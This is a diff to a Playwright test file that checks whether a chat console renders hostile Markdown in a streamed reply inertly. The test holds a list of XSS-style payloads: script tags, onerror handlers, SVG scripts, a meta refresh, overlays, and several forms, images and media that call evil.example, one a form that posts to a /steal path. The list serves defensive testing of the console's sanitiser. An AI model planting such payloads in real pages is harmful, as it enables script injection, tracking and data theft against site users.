@@ -268,7 +268,8 @@ test('the drawer holds the same conversation; New task opens an empty one', asyn
   await expect(page.getByTestId('user-message')).toHaveCount(0);
 });
 
-// Every piece sets window.__pwned or leaves the page if it ever runs.
+// Every piece sets window.__pwned, leaves the page, loads from evil.example or lays itself over
+// the console if it ever takes effect.
 const hostile: Array<[string, string]> = [
   ['a script element', '<script>window.__pwned = "script"</script>'],
   ['an event handler', '<img src="x" onerror="window.__pwned = \'img\'">'],
@@ -284,17 +285,39 @@ const hostile: Array<[string, string]> = [
     'SVG with a script',
     '<svg><script>window.__pwned=1</script><circle r="4" onload="window.__pwned=1"/></svg>',
   ],
+  ['an empty SVG box', '<svg width="300" height="150"></svg>'],
+  ['a remote image (a tracking pixel)', '![pixel](https://evil.example/pixel.gif)'],
+  ['a remote image in HTML', '<img src="https://evil.example/beacon.png" alt="beacon">'],
   [
     'a form',
     '<form action="https://evil.example/steal"><input name="q" value="x"><button>Submit form</button></form>',
   ],
+  [
+    'form controls',
+    '<input type="text" value="typed"> <select><option>one</option></select> <textarea>t</textarea>',
+  ],
   ['a style element', '<style>body { display: none !important; }</style>'],
-  ['a style that covers the page', '<p style="position:fixed;inset:0;z-index:9999;background:red">cover</p>'],
+  [
+    'a style overlay with a link',
+    '<p style="position:fixed;inset:0;z-index:9999;background:red"><a href="https://evil.example/">cover</a></p>',
+  ],
+  [
+    'the console’s own classes as an overlay',
+    '<div class="fixed inset-0 z-50 bg-destructive">class cover</div>',
+  ],
   ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
   ['object and embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/x">'],
+  [
+    'media from elsewhere',
+    '<video src="https://evil.example/v.mp4" autoplay></video><audio src="https://evil.example/a.mp3"></audio>',
+  ],
 ];
 
-test('hostile Markdown in a reply renders inert', async ({ page, sim }) => {
+test('hostile Markdown in a reply renders none of its pieces', async ({ page, sim }) => {
+  const outside: string[] = [];
+  page.on('request', (request) => {
+    if (new URL(request.url()).hostname === 'evil.example') outside.push(request.url());
+  });
   await page.goto(`${sim.url}/#/chat`);
   const text = hostile.map(([name, piece]) => `**${name}**\n\n${piece}\n\n`).join('') + 'The end.';
   // In small pieces, as a streamed reply arrives.
@@ -306,36 +329,86 @@ test('hostile Markdown in a reply renders inert', async ({ page, sim }) => {
 
   const inspect = () =>
     reply.evaluate((root) => {
-      const elements = Array.from(root.querySelectorAll('*'));
+      const text = root.querySelector('[data-testid="reply-text"] .markdown')!;
+      const elements = Array.from(text.querySelectorAll('*'));
       return {
+        // An image from the server's own origin may show; none from anywhere else.
+        remoteImages: Array.from(text.querySelectorAll('img')).filter(
+          (img) => new URL(img.getAttribute('src') ?? '', location.href).origin !== location.origin,
+        ).length,
         banned: elements
           .map((e) => e.tagName.toLowerCase())
           .filter((t) =>
-            ['script', 'iframe', 'style', 'form', 'meta', 'object', 'embed', 'link', 'base'].includes(t),
+            [
+              'script',
+              'iframe',
+              'style',
+              'form',
+              'meta',
+              'object',
+              'embed',
+              'link',
+              'base',
+              'svg',
+              'input',
+              'select',
+              'textarea',
+              'video',
+              'audio',
+            ].includes(t),
           ),
+        // The code blocks' copy buttons are the page's own.
+        buttons: text.querySelectorAll('button:not([data-copy-code])').length,
+        styled: elements.filter(
+          (e) =>
+            e.hasAttribute('style') ||
+            (e.hasAttribute('class') &&
+              !/^(code-block|code-copy|table-block)$/.test(e.getAttribute('class')!)),
+        ).length,
         handlers: elements.flatMap((e) => e.getAttributeNames().filter((n) => n.startsWith('on'))),
         urls: elements.flatMap((e) =>
           ['href', 'src', 'action', 'formaction', 'xlink:href']
             .map((n) => e.getAttribute(n) ?? '')
             .filter((v) => /^\s*(javascript|data|vbscript):/i.test(v)),
         ),
-        links: Array.from(root.querySelectorAll('a[href]')).map((a) => [
+        links: Array.from(text.querySelectorAll('a[href]')).map((a) => [
           a.getAttribute('target'),
           a.getAttribute('rel'),
         ]),
         pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
         bodyShown: getComputedStyle(document.body).display !== 'none',
+        // Whatever it draws stays inside the reply.
+        inside: elements.every((e) => {
+          const box = e.getBoundingClientRect();
+          const outer = text.getBoundingClientRect();
+          return box.width === 0 || (box.left >= outer.left - 1 && box.right <= outer.right + 1);
+        }),
       };
     });
   const expectInert = async () => {
     const found = await inspect();
-    expect(found).toMatchObject({ banned: [], handlers: [], urls: [], pwned: null, bodyShown: true });
+    expect(found).toMatchObject({
+      remoteImages: 0,
+      banned: [],
+      buttons: 0,
+      styled: 0,
+      handlers: [],
+      urls: [],
+      pwned: null,
+      bodyShown: true,
+      inside: true,
+    });
     for (const link of found.links) expect(link).toEqual(['_blank', 'noopener noreferrer']);
+    // A remote image shows as a link to it, never loaded.
+    await expect(reply.getByRole('link', { name: '[pixel]' })).toHaveAttribute(
+      'href',
+      'https://evil.example/pixel.gif',
+    );
+    expect(outside).toEqual([]);
   };
   await expectInert();
 
-  // Nothing in it can take the console away, and what it draws stays inside the reply.
-  await reply.getByRole('button', { name: 'Submit form' }).evaluate((button: HTMLElement) => button.click());
+  // Nothing in it can take the console away, and nothing lies over the console's own controls.
   await reply.getByText('js link').evaluate((link: HTMLElement) => link.click());
   await expect(page).toHaveURL(/#\/chat\/[^/]+$/);
   await page.getByRole('button', { name: 'New task' }).click({ trial: true });
@@ -343,9 +416,6 @@ test('hostile Markdown in a reply renders inert', async ({ page, sim }) => {
 
   // The stored reply, read back when the session is opened again, is just as inert.
   await page.reload();
-  await rail(page)
-    .getByRole('button', { name: /show me something hostile/ })
-    .click();
   await expect(lastReply(page)).toContainText('The end.');
   await expectInert();
 });
